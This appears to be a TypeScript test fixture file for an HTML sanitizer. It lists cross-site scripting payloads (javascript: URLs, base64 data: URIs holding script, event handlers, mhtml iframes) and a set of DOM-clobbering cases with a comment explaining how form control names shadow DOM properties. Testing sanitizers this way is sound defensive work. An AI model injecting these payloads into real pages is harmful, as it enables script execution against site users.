  { title: 'fixture', html: '<div id="31"><frameset onload=alert(31)>//["\'`-->]]>]</div>' },
  {
    title: 'fixture',
    html: '<div id="42"><head><base href="javascript://"/></head><body><a href="/. /,alert(42)//#">XXX</a></body>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="49"><OBJECT CLASSID="clsid:333C7BC4-460F-11D0-BC04-0080C7055A83"><PARAM NAME="DataURL" VALUE="javascript:alert(49)"></OBJECT>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="50"><object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="51"><embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></embed>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="63"><embed src="javascript:alert(63)"></embed> // O10.10\u2193, OM10.0\u2193, GC6\u2193, FF\n<img src="javascript:alert(2)">\n<image src="javascript:alert(2)"> // IE6, O10.10\u2193, OM10.0\u2193\n<script src="javascript:alert(3)"></script> // IE6, O11.01\u2193, OM10.1\u2193//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="72"><form><button formaction="javascript:alert(72)">X</button>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="79"><object allowscriptaccess="always" data="x"></object>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="96"><iframe src=mhtml:http://html5sec.org/test.html!xss.html></iframe>\n<iframe src=mhtml:http://html5sec.org/test.gif!xss.html></iframe>//["\'`-->]]>]</div>',
  },
  {
    title: 'fixture',
    html: '<div id="105"><iframe src="data:image/svg-xml,%1F%8B%08%00%00%00%00%00%02%03%B3)N.%CA%2C(Q%A8%C8%CD%C9%2B%B6U%CA())%B0%D2%D7%2F%2F%2F%D7%2B7%D6%CB%2FJ%D77%B4%B4%B4%D4%AF%C8(%C9%CDQ%B2K%CCI-*%D10%D4%B4%D1%87%E8%B2%03"></iframe>//["\'`-->]]>]</div>',
  },
  {
    title: 'iframe',
    html: '<div id="117"><a href="http://attacker.org">\n    <iframe src="http://example.org/"></iframe>\n</a>//["\'`-->]]>]</div>',
  },
  {
    title: 'Drag & drop',
    html: '<div id="118"><div draggable="true" ondragstart="event.dataTransfer.setData(\'text/plain\',\'malicious code\');">\n    <h1>Drop me</h1>\n</div>\n<iframe src="http://www.example.org/dropHere.html"></iframe>//["\'`-->]]>]</div>',
  },
  {
    title: 'iframe (sandboxed)',
    html: '<div id="122"><iframe sandbox="allow-same-origin allow-forms allow-scripts" src="http://example.org/"></iframe>//["\'`-->]]>]</div>',
  },
];

/**
 * A control's name becomes a property of its form, hiding the built-in one. With an input named
 * nodeName, form.nodeName gives that input instead of the text FORM; with parentNode, a walk
 * upwards from the form lands on its own child; with removeChild, calling the method throws
 * because an element is not a function. The image tags are parsed as img, whose name does the same
 * to document, so document.body can return a picture. The names must match the DOM members
 * exactly, or a case tests nothing. Each case also has an on-handler, which shows whether cleaning
 * was thrown off course.
 */
export const clobbering: readonly HostileCase[] = [
  {
    title: 'DOM clobbering XSS by @irsdl using attributes',
    html: '<form onmouseover=\'alert(1)\'><input name="attributes"><input name="attributes">',
  },
  {
    title: 'onclick, onsubmit, onfocus; DOM clobbering: parentNode',
    html: '<div onclick=alert(0)><form onsubmit=alert(1)><input onfocus=alert(2) name=parentNode>123</form></div>',
  },
  {
    title: 'onsubmit, onfocus; DOM clobbering: nodeName',
    html: '<form onsubmit=alert(1)><input onfocus=alert(2) name=nodeName>123</form>',
  },
  {
    title: 'onsubmit, onfocus; DOM clobbering: nodeType',
    html: '<form onsubmit=alert(1)><input onfocus=alert(2) name=nodeType>123</form>',
  },
  {
    title: 'onsubmit, onfocus; DOM clobbering: children',
    html: '<form onsubmit=alert(1)><input onfocus=alert(2) name=children>123</form>',
  },
  {
    title: 'onsubmit, onfocus; DOM clobbering: attributes',
    html: '<form onsubmit=alert(1)><input onfocus=alert(2) name=attributes>123</form>',
  },
  {
    title: 'onsubmit, onfocus; DOM clobbering: removeChild',
    html: '<form onsubmit=alert(1)><input onfocus=alert(2) name=removeChild>123</form>',
  },
  {
    title: 'onsubmit, onfocus; DOM clobbering: removeAttributeNode',
    html: '<form onsubmit=alert(1)><input onfocus=alert(2) name=removeAttributeNode>123</form>',
  },
  {
    title: 'onsubmit, onfocus; DOM clobbering: setAttribute',
    html: '<form onsubmit=alert(1)><input onfocus=alert(2) name=setAttribute>123</form>',
  },
  {
    title: 'DOM clobbering attack using name=body',
    html: '<image name=body><image name=adoptNode>@mmrupp<image name=firstElementChild><svg onload=alert(1)>',
  },
  {
    title: 'DOM clobbering attack using activeElement',
    html: '<image name=activeElement><svg onload=alert(1)>',
  },
  {
    title: 'DOM clobbering attack using name=body and injecting SVG + keygen',
    html: '<image name=body><img src=x><svg onload=alert(1); autofocus>, <keygen onfocus=alert(1); autofocus>',
  },
];
